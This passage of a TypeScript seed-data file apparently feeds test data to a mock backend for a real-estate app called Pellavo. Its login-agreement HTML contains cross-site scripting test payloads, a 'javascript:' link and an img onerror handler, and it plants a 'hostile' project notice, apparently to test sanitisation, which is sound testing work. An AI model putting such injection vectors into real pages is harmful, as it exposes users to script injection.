    });
    for (let i = 0; i < 9; i++) {
      const upkeep = cal.parts(2026, 12, 25 + (i % 5));
      message(
        a.id,
        `系统通知 ${i + 1}`,
        `系统将于${upkeep.month}月${upkeep.day}日凌晨进行例行维护，届时服务可能短暂中断。`,
        i < 2,
        roles,
        null,
      );
    }
  }

  state.appInfo = {
    id: 'cfg-001',
    appName: 'Pellavo',
    loginAgreement: `<h3>Pellavo服务协议</h3>
<p>欢迎使用 Pellavo。请您在使用前仔细阅读本协议。</p>
<ol><li>您应提供真实、准确的手机号码用于登录。</li><li>我们将依法保护您的个人信息。</li></ol>
<p><a href="javascript:alert(1)">联系我们</a><img src="x" onerror="window.__agreementHandlerRan=true"></p>`,
    loginAgreementLastUpdateDate: cal.day(2026, 10, 1),
    salesServicePhone: '0769-22880000',
    salesConsultationAndComplaintPhone: '400-800-1234',
    loginPageList: [
      {
        mediaStore: picture('banner', 9, '年终购房节'),
        jumpRelative: {
          jumpRelativeName: review,
          jumpRelativeId: 'art-001',
          jumpBusinessTypeEnum: 'ARTICLE',
        },
      },
    ],
    firstPageBannerList: [
      {
        mediaStore: picture('banner', 1, '松湖壹号 臻品开盘'),
        jumpRelative: {
          jumpRelativeName: '松湖规划',
          jumpRelativeId: 'art-003',
          jumpBusinessTypeEnum: 'ARTICLE',
        },
      },
      {
        mediaStore: picture('banner', 2, '东城华府 二期加推'),
        jumpRelative: {
          jumpRelativeName: '东城华府',
          jumpRelativeId: 'prj-002',
          jumpBusinessTypeEnum: 'PROJECT',
        },
      },
      {
        mediaStore: picture('banner', 3, '精选好房'),
        jumpRelative: {
          jumpRelativeName: house.longName,
          jumpRelativeId: house.id,
          jumpBusinessTypeEnum: 'HOUSE',
        },
      },
      { mediaStore: picture('banner', 4, '首付分期'), jumpRelative: null },
    ],
    // Same as the app's own version, so no upgrade dialog opens unless a test asks for one.
    lastVersionCode: 1,
    lastVersion: '1.0.0',
    forceUpdate: false,
    androidAPK: {
      name: 'pellavo-1.0.0.apk',
      url: 'https://downloads.pellavo.example/android/pellavo-1.0.0.apk',
      coverUrl: null,
    },
    iosAppId: '1234567890',
    updateContext: '1. 优化房源列表加载速度\n2. 新增看房报告照片上传\n3. 修复已知问题',
    loginVideo: { name: LOGIN_VIDEO, url: media(LOGIN_VIDEO), coverUrl: media('cover-0.png') },
  };
}

/** A fresh copy of the seeded data, its dates moved to the Shanghai day of `now`. */
export function seed(now: number = Date.now()): State {
  const cal = new ShiftedCalendar(shanghaiDay(now) - shanghaiDay(Date.parse(SEED_WRITTEN_FOR)));
  const state: State = {
    accounts: new Map(),
    projects: [],
    blocks: [],
    houses: new Map(),
    clients: [],
    messages: [],
    articles: [],
    mediaStore: [],
    appInfo: undefined as unknown as AppInfoRecord,
    nextId: 1000,
  };
  buildProjects(state, cal);
  const hostile = state.houses.get(HOSTILE_NOTICE_HOUSE_ID);
  if (hostile) hostile.projectNotice = HOSTILE_NOTICE;
  buildAccounts(state, cal);
  buildClients(state, cal);
  buildContent(state, cal);
  return state;
}
